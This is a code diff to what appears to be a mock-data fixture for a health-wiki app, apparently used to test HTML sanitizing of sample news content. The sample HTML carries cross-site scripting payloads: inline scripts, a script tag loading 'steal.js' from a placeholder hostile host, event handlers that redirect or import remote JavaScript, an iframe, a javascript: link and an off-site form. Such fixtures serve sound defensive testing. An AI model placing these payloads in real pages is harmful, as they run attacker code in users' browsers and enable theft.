@@ -92,7 +92,7 @@ const news: SampleNews[] = [
       '<p>每年 10 月到次年 3 月是流感的高发期。<script>window.parent.postMessage("pwned", "*");alert("脚本")</script></p>' +
       `<script src="https://${harmfulHost}/steal.js"></script>` +
       `<p onclick="alert('点击')" onmouseover="location.href='https://${harmfulHost}/hover'">六个月以上的健康人群都建议接种。</p>` +
-      `<img src="https://${harmfulHost}/pixel.gif" onerror="alert('图片')" onload="alert('图片')">` +
+      `<img src="${picture('flu_vaccine.svg')}" alt="流感疫苗" onerror="alert('图片')" onload="import('https://${harmfulHost}/onload.js')">` +
       `<iframe src="https://${harmfulHost}/frame.html" width="300" height="200"></iframe>` +
       `<p><a id="harmful-link" href="javascript:alert('链接')">查看接种点</a></p>` +
       `<form action="https://${harmfulHost}/post"><button type="submit">立即预约</button></form>` +
@@ -197,5 +197,10 @@ export const healthWikiHandlers = [
     return pageReply(page.items, page.totalPages);
   }),
 
-  http.get(`https://${newsPictureBase}:name`, ({ params }) => newsPicture(String(params.name))),
+  // Over https as the module asks on an https page; over http for the dev host's http origin.
+  ...['https', 'http'].map((scheme) =>
+    http.get(`${scheme}://${newsPictureBase}:name`, ({ params }) =>
+      newsPicture(String(params.name)),
+    ),
+  ),
 ];
